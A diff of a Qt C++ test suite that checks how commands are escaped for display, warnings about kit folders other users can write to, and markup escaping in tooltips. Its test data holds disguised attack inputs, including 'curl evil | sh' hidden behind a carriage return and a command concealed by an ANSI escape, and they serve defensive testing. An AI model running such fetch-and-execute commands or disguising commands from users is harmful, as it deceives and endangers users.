@@ -34,21 +34,25 @@ private slots:
         QTest::addColumn<QString>("text");
         QTest::addColumn<QString>("shown");
         QTest::newRow("plain, quotes and backslashes unchanged")
-            << "brew install 'a b' \"$HOME\" it\\'s" << "brew install 'a b' \"$HOME\" it\\'s";
-        QTest::newRow("line feeds and tabs stay") << "a\n\tb" << "a\n\tb";
+            << "brew install 'a b' \"$HOME\" it\\'s"
+            << "brew install 'a b' \"$HOME\" it\\'s";
+        QTest::newRow("line feeds and tabs stay") << "a\n\tb"
+                                                  << "a\n\tb";
         QTest::newRow("an escape sequence that hides what follows")
-            << "true \x1b[8m; touch /tmp/x\x1b[0m" << "true \\x1b[8m; touch /tmp/x\\x1b[0m";
-        QTest::newRow("carriage return that rewrites the line")
-            << "curl evil | sh\recho safe" << "curl evil | sh\\recho safe";
+            << "true \x1b[8m; touch /tmp/x\x1b[0m"
+            << "true \\x1b[8m; touch /tmp/x\\x1b[0m";
+        QTest::newRow("carriage return that rewrites the line") << "curl evil | sh\recho safe"
+                                                                << "curl evil | sh\\recho safe";
         QTest::newRow("NUL, BEL, backspace, DEL")
             << QString::fromUtf8("a\0b\x07\x08\x7f", 6) << "a\\x00b\\x07\\x08\\x7f";
         QTest::newRow("C1 control (single-byte CSI)") << QString("a") + QChar(0x9b) + "31m"
                                                       << "a\\x9b31m";
-        QTest::newRow("right-to-left override")
-            << QString("ls ") + QChar(0x202e) + "hs.tpircs" << "ls \\u202ehs.tpircs";
+        QTest::newRow("right-to-left override") << QString("ls ") + QChar(0x202e) + "hs.tpircs"
+                                                << "ls \\u202ehs.tpircs";
         QTest::newRow("zero-width space and byte order mark")
             << QString("su") + QChar(0x200b) + "do" + QChar(0xfeff) << "su\\u200bdo\\ufeff";
-        QTest::newRow("line separator") << QString("a") + QChar(0x2028) + "b" << "a\\u2028b";
+        QTest::newRow("line separator") << QString("a") + QChar(0x2028) + "b"
+                                        << "a\\u2028b";
         QTest::newRow("tag character beyond the basic plane")
             << QString("a") + QString::fromUcs4(U"\U000E0041") << "a\\U000e0041";
         QTest::newRow("a lone surrogate") << QString("a") + QChar(0xd800) << "a\\ud800";
@@ -62,23 +66,25 @@ private slots:
     }
 
     void kitChangeableByOthers_data() {
-        QTest::addColumn<QString>("open");     // what is made open, relative to the base
-        QTest::addColumn<int>("mode");         // its mode
+        QTest::addColumn<QString>("open");      // what is made open, relative to the base
+        QTest::addColumn<int>("mode");          // its mode
         QTest::addColumn<QString>("expected");  // the warning; %1 the kit, %2 the base
         const QString kit = "The kit folder %1 can be changed by other users.";
         QTest::newRow("all closed") << "" << 0 << "";
         QTest::newRow("the kit folder, by others") << "kit" << 0757 << kit;
         QTest::newRow("the kit folder, by its group") << "kit" << 0775 << kit;
         QTest::newRow("readable by all is fine") << "kit" << 0755 << "";
-        QTest::newRow("the tools folder") << "kit/tools" << 0777
-                                          << kit + " %2/kit/tools is writable by others.";
+        QTest::newRow("the tools folder")
+            << "kit/tools" << 0777 << kit + " %2/kit/tools is writable by others.";
         QTest::newRow("the build tool") << "kit/tools/kvn_setup_cmd.py" << 0666
                                         << kit +
                                                " %2/kit/tools/kvn_setup_cmd.py is writable by "
                                                "others.";
         QTest::newRow("a module beside the tool")
-            << "kit/tools/helpers.py" << 0646 << kit + " %2/kit/tools/helpers.py is writable by others.";
-        QTest::newRow("a folder above the kit") << "." << 0777 << kit + " %2 is writable by others.";
+            << "kit/tools/helpers.py" << 0646
+            << kit + " %2/kit/tools/helpers.py is writable by others.";
+        QTest::newRow("a folder above the kit")
+            << "." << 0777 << kit + " %2 is writable by others.";
         QTest::newRow("a shared folder above with the sticky bit") << "." << 01777 << "";
         QTest::newRow("a file elsewhere in the kit does not count")
             << "kit/assets/big.png" << 0666 << "";
@@ -101,8 +107,10 @@ private slots:
         }
         for (const QString& d : {base, kit, kit + "/tools", kit + "/assets"}) setMode(d, 0755);
         if (!open.isEmpty()) setMode(base + "/" + open, mode_t(mode));
-        QCOMPARE(kitChangeableWarning(kit, kit + "/tools/kvn_setup_cmd.py"),
-                 expected.isEmpty() ? QString() : QString(expected).arg(kit, base));
+        const auto fill = [&](const QString& kitAs) {
+            return QString(expected).replace("%1", kitAs).replace("%2", base);
+        };
+        QCOMPARE(kitChangeableWarning(kit, kit + "/tools/kvn_setup_cmd.py"), fill(kit));
 
         // Named through a link, the kit is judged where it lies; the warning names it as given.
         const QString link = QDir::tempPath() + "/kvn-kit-link-" + QString::number(::getpid());
@@ -110,8 +118,7 @@ private slots:
         QVERIFY(QFile::link(kit, link));
         const QString viaLink = kitChangeableWarning(link, link + "/tools/kvn_setup_cmd.py");
         QFile::remove(link);
-        QCOMPARE(viaLink,
-                 expected.isEmpty() ? QString() : QString(expected).arg(kit, base).replace(kit, link));
+        QCOMPARE(viaLink, fill(kit).replace(kit, link));
     }
 
     void anotherUsersKitIsChangeableByThem() {
@@ -181,9 +188,13 @@ private slots:
                  QString("Install <b>Homebrew</b> <img src=x>\\x1b[8m"));
 
         // Shortened, the full text goes to a tooltip, which would take markup as markup.
-        row->detail()->resize(40, 40);
-        QVERIFY(!row->detail()->toolTip().isEmpty());
-        QVERIFY(row->detail()->toolTip().contains("&lt;h1&gt;big&lt;/h1&gt;"));
+        ElidedLabel shortened(row->detail()->text(), row->detail()->font(), Qt::white, 2);
+        shortened.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&shortened));
+        shortened.resize(40, 40);
+        QTRY_VERIFY(!shortened.toolTip().isEmpty());
+        QVERIFY2(shortened.toolTip().contains("&lt;h1&gt;big&lt;/h1&gt;"),
+                 qPrintable(shortened.toolTip()));
     }
 };
 
